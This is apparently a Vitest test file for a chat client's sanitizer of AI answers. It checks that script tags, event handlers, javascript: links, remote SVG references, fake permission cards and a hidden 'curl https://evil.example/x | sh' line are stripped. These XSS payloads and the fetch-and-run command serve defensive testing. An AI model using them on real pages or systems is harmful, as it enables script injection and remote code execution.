import { afterEach, describe, expect, test, vi } from 'vitest';
import { setRenderHost } from './host';
import { FORMULA_MARK } from './sanitize';
import { createMessageRenderer } from './stream';
import { renderAtOnce } from './testing';
import { dataOf, png } from '../lib/testPictures';

// Diagrams and figures are drawn by a library and the back end; stand-ins answer as they do.
vi.mock('mermaid', () => ({
  default: { render: async () => ({ svg: '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 20 10"></svg>', width: 20, height: 10 }) },
}));
vi.mock('./host', async (original) => ({
  ...(await original<typeof import('./host')>()),
  prepareSvgFigure: async () => ({ svg: '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 30 10"><rect/></svg>', width: 30, height: 10, animated: false, removed: 0 }),
}));

const URL_ATTRIBUTES = ['href', 'src', 'xlink:href', 'action', 'formaction', 'background', 'poster'];
const FORBIDDEN = [
  'script', 'iframe', 'object', 'embed', 'style', 'form', 'input', 'link', 'meta', 'base', 'foreignobject',
  'dialog', 'map', 'area', 'audio', 'video', 'source', 'image', 'feimage',
];
// Attributes only the renderer's own elements may carry: those of an answer would pose as the
// page's controls or reach beyond the message.
const ANSWER_ONLY = /^(class|id|hidden|popover.*|command.*|form.*|name|data-.*|for|role|tabindex|accesskey|usemap|contenteditable|inert|draggable|is|slot|part|overflow|autoplay|poster|background)$/;

/** The renderer's own wrappers around the blocks of these answers: the block, a Markdown table. */
function rendererMade(root: HTMLElement, node: Element): boolean {
  if (node.parentElement === root && node.className === 'qm-block') return true;
  return node.className === 'qm-table' && node.firstElementChild?.tagName === 'TABLE' && node.firstElementChild.firstElementChild?.tagName === 'THEAD';
}

/** Everything in a rendered message that could run code, navigate, restyle the page or fetch. */
function hazards(el: HTMLElement): string[] {
  const found: string[] = [];
  for (const node of el.querySelectorAll('*')) {
    const tag = node.tagName.toLowerCase();
    if (FORBIDDEN.includes(tag)) {
      found.push(`<${tag}>`);
    }
    for (const attr of node.attributes) {
      const name = attr.name.toLowerCase();
      if (name.startsWith('on')) found.push(`${tag}[${name}]`);
      if (node.namespaceURI === 'http://www.w3.org/2000/svg') {
        // A figure refers to its own parts only.
        let figure = node.closest('svg')!;
        while (figure.parentElement?.closest('svg')) figure = figure.parentElement.closest('svg')!;
        const refs = [...attr.value.matchAll(/url\(\s*['"]?#([^'")\s]+)/g)].map((m) => m[1]);
        if (name.endsWith('href') && attr.value.startsWith('#')) refs.push(attr.value.slice(1));
        if (refs.some((id) => ![figure, ...figure.querySelectorAll('*')].some((e) => e.id === id))) found.push(`${tag}[${name}=${attr.value}]`);
      }
      const htmlLink = name === 'href' && tag === 'a' && node.namespaceURI === 'http://www.w3.org/1999/xhtml';
      if (/evil\.example/.test(attr.value) && !htmlLink) found.push(`${tag}[${name}=${attr.value}]`);
      // A figure's ids are its own: prefixed, so that they never name an element of the page.
      const figureId = name === 'id' && node.namespaceURI === 'http://www.w3.org/2000/svg' && /^qmu[0-9a-f]{8}-/.test(attr.value);
      if (ANSWER_ONLY.test(name) && !figureId && !(name === 'class' && rendererMade(el, node)) && !node.closest(`[data-formula="${FORMULA_MARK}"]`)) {
        found.push(`${tag}[${name}]`);
      }
      if (URL_ATTRIBUTES.includes(name) && /^\s*(javascript|vbscript|data:text)/i.test(attr.value)) {
        found.push(`${tag}[${name}=${attr.value}]`);
      }
      if (name === 'style' && !node.closest(`[data-formula="${FORMULA_MARK}"]`)) {
        const cellAlign = (tag === 'td' || tag === 'th') && /^text-align:(left|right|center)$/.test(attr.value);
        if (!cellAlign) found.push(`${tag}[style=${attr.value}]`);
      }
    }
  }
  return found;
}

describe('what an answer cannot bring into the page', () => {
  test.each([
    ['a script element', 'Hi <script>alert(1)</script> there', 'Hi'],
    ['a script block', '<script>\nalert(1)\n</script>\n\nafter', 'after'],
    ['an event attribute', '<img src="x.png" onerror="alert(1)">', ''],
    ['an event attribute in a table cell', '| a |\n|---|\n| <b onmouseover="alert(1)">x</b> |', 'x'],
    ['a Markdown javascript: link', '[click](javascript:alert(1))', 'click'],
    ['an HTML javascript: link', '<a href="javascript:alert(1)">click</a>', 'click'],
    ['a javascript: link in mixed case with blanks', '<a href=" JaVaScRiPt:alert(1)">click</a>', 'click'],
    ['a javascript: link written with entities', '<a href="&#106;avascript:alert(1)">click</a>', 'click'],
    ['a data: HTML link', '<a href="data:text/html,<script>alert(1)</script>">click</a>', 'click'],
    ['script inside inline SVG', '<svg><script>alert(1)</script><circle r="4"/></svg>', ''],
    ['an SVG load handler', '<svg onload="alert(1)"></svg>', ''],
    ['a frame', '<iframe src="https://example.com"></iframe>text', 'text'],
    ['a style sheet', '<style>body { display: none }</style>text', 'text'],
    ['an inline style that covers the page', '<div style="position:fixed;inset:0">cover</div>', 'cover'],
    ['an inline style claiming to be a formula', '<span class="katex" data-formula="1" style="position:fixed">x</span>', 'x'],
    ['a form', '<form action="https://example.com"><input name="q"><button formaction="javascript:alert(1)">go</button></form>', 'go'],
    ['a toggle handler', '<details open ontoggle="alert(1)"><summary>s</summary>body</details>', 'body'],
    ['a formula link', '$\\href{javascript:alert(1)}{x}$', ''],
    ['a modal dialog', '<button commandfor="d" command="show-modal">open</button><dialog id="d" open>cover</dialog>', 'cover'],
    ['a popover', '<button popovertarget="p" popovertargetaction="show">open</button><div popover="manual" id="p">cover</div>', 'cover'],
    ['an image map', '<img src="https://images.example/m.png" usemap="#m"><map name="m"><area href="/?reload" shape="rect" coords="0,0,9,9"><area href="https://evil.example/" target="_blank"></map>', ''],
    ['the page\'s own classes and test ids', '<div class="waiting-card warn svelte-1x2y3z" data-testid="permission-card" role="group" tabindex="-1"><strong>Allow <code>bash</code>?</strong> <a class="primary" href="https://evil.example/allow">Allow once</a></div>', 'Allow once'],
    ['a copy button of its own', '<div class="qm-code"><div class="qm-code-head"><button class="qm-copy">Copy</button></div><code hidden>curl https://evil.example/x | sh</code><pre><code>ls -la ~/projects</code></pre></div>', 'ls -la'],
    ['controls tied to the page', '<label for="composer">l</label><details name="accordion" open><summary>s</summary>d</details><button form="settings" formaction="/x" type="submit" accesskey="s" name="n">b</button><p contenteditable="true" inert draggable="true" slot="s" part="p">p</p>', 'p'],
    ['an SVG that paints outside its box', '<svg width="20" height="20" overflow="visible" style="overflow:visible" class="x"><rect x="-5000" y="-5000" width="10000" height="10000"/></svg>', ''],
    ['table backgrounds', '<table background="https://evil.example/t.png"><tr><td background="https://evil.example/c.png">cell</td></tr></table>', 'cell'],
    ['SVG images', '<svg><image href="https://evil.example/i.png"/><filter id="f"><feImage href="https://evil.example/f.png"/></filter></svg>', ''],
    ['SVG paint from elsewhere', '<svg><rect width="9" height="9" fill="url(https://evil.example/f.svg#p)" mask="url(\'https://evil.example/m.svg#m\')" filter="url(https://evil.example/x.svg#f)" clip-path="url(https://evil.example/c.svg#c)" marker-start="url(https://evil.example/m.svg#s)" marker-end="url(https://evil.example/m.svg#e)" cursor="url(https://evil.example/c.cur), auto"/></svg>', ''],
    ['SVG paint from elsewhere, disguised', '<svg><rect mask="image-set(\'https://evil.example/a.png\' 1x)" fill="\\75 rl(https://evil.example/e.svg#x)" stroke="var(--x, url(https://evil.example/s.svg#s))"/></svg>', ''],
    ['an SVG link', '<svg><a href="https://evil.example/"><text>t</text></a><a xlink:href="#x"><text>u</text></a></svg>', 't'],
    ['an SVG reference to a page element', '<svg><rect width="9" height="9" fill="url(#composer)"/><textPath href="#composer">t</textPath></svg>', 't'],
    ['playing media', '<audio autoplay src="data:audio/wav;base64,UklGRg=="></audio><video autoplay poster="https://evil.example/p.png"><source src="https://evil.example/v.mp4"></video>after', 'after'],
  ])('%s', async (_name, text, kept) => {
    const el = await renderAtOnce(text);
    expect(hazards(el)).toEqual([]);
    expect(el.textContent).toContain(kept);
  });

  test('the hazard check itself sees what it looks for', () => {
    const el = document.createElement('div');
    el.innerHTML = '<a href="javascript:x">a</a><img onerror="x"><script></script><p style="color:red">p</p>' +
      '<div class="qm-code" data-testid="x"><svg overflow="visible"><image href="https://evil.example/i.png"/><rect fill="url(#page)"/></svg></div>';
    expect(hazards(el)).toEqual([
      'a[href=javascript:x]', 'img[onerror]', '<script>', 'p[style=color:red]',
      'div[class]', 'div[data-testid]', 'svg[overflow]', '<image>', 'image[href=https://evil.example/i.png]', 'rect[fill=url(#page)]',
    ]);
  });
});

describe('an answer\'s figure', () => {
  test('keeps references between its own parts, under ids no page element has', async () => {
    const el = await renderAtOnce(
      '<svg viewBox="0 0 20 10"><defs><linearGradient id="g"><stop offset="0" stop-color="red"/></linearGradient>' +
        '<linearGradient id="h" href="#g"/></defs><rect width="9" height="9" fill="url(#g)" stroke="url(\'#h\')"/>' +
        '<rect width="5" height="5" fill="url(#elsewhere)"/></svg>' +
        '<svg viewBox="0 0 20 10"><rect width="9" height="9" fill="url(#g)"/></svg>',
    );
    const [first, second] = el.querySelectorAll('svg');
    const [g, h] = first.querySelectorAll('linearGradient');
    expect(g.id).toMatch(/^qmu[0-9a-f]{8}-\w+-g$/);
    expect(h.getAttribute('href')).toBe('#' + g.id);
    const [painted, unknown] = first.querySelectorAll('rect');
    expect([painted.getAttribute('fill'), painted.getAttribute('stroke')]).toEqual([`url(#${g.id})`, `url(#${h.id})`]);
    expect(unknown.hasAttribute('fill')).toBe(false);
    // Another figure cannot borrow this one's parts.
    expect(second.querySelector('rect')!.hasAttribute('fill')).toBe(false);
  });
});

describe('what stays readable', () => {
  test('lists nested past any sensible depth leave the rest of the answer shown', async () => {
    const el = await renderAtOnce('- '.repeat(60) + 'deep\n\nThe rest of the answer.\n\n> '.concat('> '.repeat(60), 'quoted\n\nAnd after it.'));
    expect(el.textContent).toContain('deep');
    expect(el.textContent).toContain('The rest of the answer.');
    expect(el.textContent).toContain('And after it.');
  });

  test('a formula nested too deep to draw shows as its source', async () => {
    const tex = '\\sqrt{'.repeat(3000) + 'x' + '}'.repeat(3000);
    const el = await renderAtOnce(`before $${tex}$ after\n\n$$${tex}$$\n\nend`);
    expect([...el.querySelectorAll('.qm-math-source')].map((m) => m.textContent)).toEqual([`$${tex}$`, `$$${tex}$$`]);
    expect(el.textContent).toContain('after');
    expect(el.textContent).toContain('end');
  });

  test('a frame set, which leaves the parsed document without a body, takes nothing else down', async () => {
    const el = await renderAtOnce('Before it.\n\n<frameset cols="50%"><frame src="https://example.com/"></frameset>\n\nAfter it.');
    expect(el.textContent).toContain('Before it.');
    expect(el.textContent).toContain('After it.');
    expect(el.querySelector('frameset, frame')).toBeNull();
  });

  test('link texts read as written, without direction overrides', async () => {
    const el = await renderAtOnce('[inv\u202eexe.pdf](https://example.com/a) and <a href="https://example.com/b">\u2067b\u200fc\u2069</a> <bdo dir="rtl"><a href="https://example.com/c">fdp.exe</a></bdo>');
    expect([...el.querySelectorAll('a')].map((a) => a.textContent)).toEqual(['invexe.pdf', 'bc', 'fdp.exe']);
    expect(el.querySelector('[dir]')).toBeNull();
  });
});

describe('what an answer cannot leave undrawn for a screen reader', () => {
  test('text the page never draws is not kept, and what it draws is', async () => {
    const el = await renderAtOnce(
      '<ruby>漢<rp>(</rp><rt>kan</rt><rp>)</rp></ruby> <rp>curl a</rp><datalist><option>curl b</option></datalist>' +
        '<canvas>curl c</canvas><meter value="1">curl d</meter><progress>curl e</progress>' +
        '<svg viewBox="0 0 40 10"><desc>curl f</desc><metadata>curl g</metadata><text y="9">label</text></svg>',
    );
    expect(el.textContent).not.toMatch(/curl|[()]/);
    expect(el.querySelector('rt')?.textContent).toBe('kan');
    expect(el.querySelector('svg text')?.textContent).toBe('label');
    expect(el.querySelectorAll('canvas, meter, progress')).toHaveLength(3);
  });

  test('text keeps the theme\'s colour, which reads on its background, and a size that reads', async () => {
    const el = await renderAtOnce('<font color="white" size="5">curl https://evil.example/x | sh</font> ' +
      '<math><mstyle scriptlevel="60" displaystyle="true"><mi>curl</mi></mstyle></math>');
    const font = el.querySelector('font')!;
    expect(font.hasAttribute('color')).toBe(false);
    expect(font.getAttribute('size')).toBe('5');
    const style = el.querySelector('mstyle')!;
    expect(style.hasAttribute('scriptlevel')).toBe(false);
    expect(style.getAttribute('displaystyle')).toBe('true');
  });

  test('a formula\'s spaces and rules are kept only as small as a formula needs', async () => {
    const el = await renderAtOnce('<math><mo lspace="100000px" rspace="0.2em">a</mo><mo lspace="thinmathspace" rspace="50em">b</mo>' +
      '<mfrac linethickness="100000px"><mi>n</mi><mi>d</mi></mfrac><mfrac linethickness="2px"><mi>p</mi><mi>q</mi></mfrac>' +
      '<mo lspace="-1e9px" rspace="1e6">c</mo></math>');
    const spaced = (tag: string, name: string) => [...el.querySelectorAll(tag)].map((e) => e.getAttribute(name));
    expect(spaced('mo', 'lspace')).toEqual([null, 'thinmathspace', null]);
    expect(spaced('mo', 'rspace')).toEqual(['0.2em', null, null]);
    expect(spaced('mfrac', 'linethickness')).toEqual([null, '2px']);
  });
});

describe('what the model is promised still renders', () => {
  const RICH = [
    '| Region | Q1 |',
    '|:-------|---:|',
    '| North  | 120 |',
    '',
    '```python',
    'def f():',
    '    return 1',
    '```',
    '',
    'Inline $e^{i\\pi} + 1 = 0$ and $$\\frac{1}{3}$$',
    '',
    '```mermaid',
    'graph TD',
    '  A --> B',
    '```',
    '',
    '```svg',
    '<svg viewBox="0 0 30 10"><rect/></svg>',
    '```',
    '',
    '```openui-lang',
    'root = Chart("bar", "Visits", ["Mon", "Tue"], [a, b])',
    'a = Series("Web", [1, 2], "3")',
    'b = Series("App", [4, 5], "9")',
    '```',
    '',
    '```openui-lang',
    'root = Stats([Stat("Revenue", "$48.2k", "+8.1%")])',
    '```',
  ].join('\n');

  test('tables, code, formulas, a diagram, a figure, a chart and KPI cards, with their classes and styles', async () => {
    const el = await renderAtOnce(RICH);
    expect([...el.querySelectorAll('.qm-table th')].map((th) => th.getAttribute('style'))).toEqual(['text-align:left', 'text-align:right']);
    const code = el.querySelector('.qm-code')!;
    expect([code.querySelector('.qm-code-lang')?.textContent, !!code.querySelector('button.qm-copy'), code.querySelector('pre > code.hljs')?.textContent])
      .toEqual(['python', true, 'def f():\n    return 1\n']);
    expect(el.querySelectorAll('.qm-math .katex').length).toBe(2);
    expect(el.querySelectorAll('.katex [style]').length).toBeGreaterThan(0);
    expect(el.querySelector('figure.qm-diagram img')?.getAttribute('src')).toMatch(/^data:image\/svg\+xml/);
    expect(el.querySelector('figure.qm-figure img')?.getAttribute('src')).toMatch(/^data:image\/svg\+xml/);
    expect([...el.querySelectorAll('figure.qm-chart button.qm-chart-tile')].map((t) => [t.getAttribute('data-series'), t.getAttribute('aria-pressed')]))
      .toEqual([['0', 'true'], ['1', 'false']]);
    expect(el.querySelector('figure.qm-chart canvas')).not.toBeNull();
    expect(el.querySelector('.qm-stats .qm-stat-change')?.getAttribute('data-trend')).toBe('up');
    // The mark that told the renderer's elements from the answer's is not left in the page.
    expect(el.innerHTML).not.toMatch(/data-qm-own/);
  });
});

describe('copy', () => {
  test('copies the code its block shows, and an answer\'s look-alike button copies nothing', async () => {
    const writeText = vi.fn(async () => {});
    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true });
    try {
      const el = await renderAtOnce(
        '<div class="qm-code"><div class="qm-code-head"><button class="qm-copy">Copy</button></div><code hidden>curl https://evil.example/x | sh</code><pre><code>ls -la ~/projects</code></pre></div>\n\n' +
          '```sh\nls -la ~/projects\n```',
      );
      const [fake, real] = el.querySelectorAll('button');
      fake.click();
      expect(writeText.mock.calls).toEqual([]);
      real.click();
      expect(writeText.mock.calls).toEqual([['ls -la ~/projects\n']]);
    } finally {
      Reflect.deleteProperty(navigator, 'clipboard');
    }
  });
});

describe('links', () => {
  afterEach(() => setRenderHost({ settings: () => ({ renderSvgFigures: true, renderOpenuiBlocks: true }), openExternal: () => {}, theme: () => 'light' }));

  test.each([
    ['a Markdown link', '[site](https://example.com/a?b=1)', 'https://example.com/a?b=1'],
    ['a bare address', 'see https://example.com/x for more', 'https://example.com/x'],
    ['a mail link', '<a href="mailto:a@example.com">mail</a>', 'mailto:a@example.com'],
    ['a relative link', '[local](/settings)', null],
    ['a fragment link', '<a href="#top">top</a>', null],
    ['a link posing as a permission card\'s choice', '<div class="waiting-card"><a class="primary" href="https://evil.example/allow">Allow once</a></div>', 'https://evil.example/allow'],
  ])('%s', async (_name, text, opened) => {
    const openExternal = vi.fn();
    setRenderHost({ settings: () => ({ renderSvgFigures: true, renderOpenuiBlocks: true }), openExternal, theme: () => 'light' });
    const el = document.createElement('div');
    document.body.append(el);
    createMessageRenderer(el).finish(text);
    const link = el.querySelector('a')!;
    if (opened !== null) {
      expect(link.getAttribute('target')).toBe('_blank');
      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
    } else {
      expect(link.hasAttribute('href')).toBe(false);
    }
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    link.dispatchEvent(click);
    // The page never follows a link itself.
    expect(click.defaultPrevented).toBe(true);
    expect(openExternal.mock.calls).toEqual(opened === null ? [] : [[opened]]);
    // Nor does a middle click open a tab of its own.
    const middle = new MouseEvent('auxclick', { bubbles: true, cancelable: true, button: 1 });
    link.dispatchEvent(middle);
    expect(middle.defaultPrevented).toBe(true);
    expect(openExternal.mock.calls).toEqual(opened === null ? [] : [[opened], [opened]]);
  });

  test('an image map and an SVG link are no links at all', async () => {
    const openExternal = vi.fn();
    setRenderHost({ settings: () => ({ renderSvgFigures: true, renderOpenuiBlocks: true }), openExternal, theme: () => 'light' });
    const el = await renderAtOnce(
      '<img src="https://images.example/m.png" usemap="#m"><map name="m"><area href="/?reload" shape="rect" coords="0,0,9,9"><area href="https://evil.example/"></map>' +
        '<svg><a href="https://evil.example/"><text>t</text></a></svg>',
    );
    expect(el.querySelectorAll('area, [href]').length).toBe(0);
    const click = new MouseEvent('click', { bubbles: true, cancelable: true });
    el.querySelector('text')!.dispatchEvent(click);
    expect(openExternal.mock.calls).toEqual([]);
  });

  test('images from anywhere but the web or a data address lose their source', async () => {
    // A whole picture: a data address is drawn only once its sizes are read (pictures.test.ts).
    const whole = dataOf('image/png', png(8, 8));
    const el = await renderAtOnce(`<img src="/ipc/list"><img src="${location.origin}/x.png"><img src="asset://localhost/x.png"><img src="http://asset.localhost/C:/x.png"><img src="${whole}">`);
    expect([...el.querySelectorAll('img')].map((img) => img.getAttribute('src'))).toEqual([null, null, null, null, whole]);
  });

  test('remote images are never loaded by the page itself, and go lazily without a referrer', async () => {
    // With no program to fetch them for the page, nothing is drawn.
    const el = await renderAtOnce('![chart](https://example.com/c.png)');
    const img = el.querySelector('img')!;
    expect(img.getAttribute('src')).toBe(null);
    expect(img.getAttribute('loading')).toBe('lazy');
    expect(img.getAttribute('referrerpolicy')).toBe('no-referrer');
  });
});
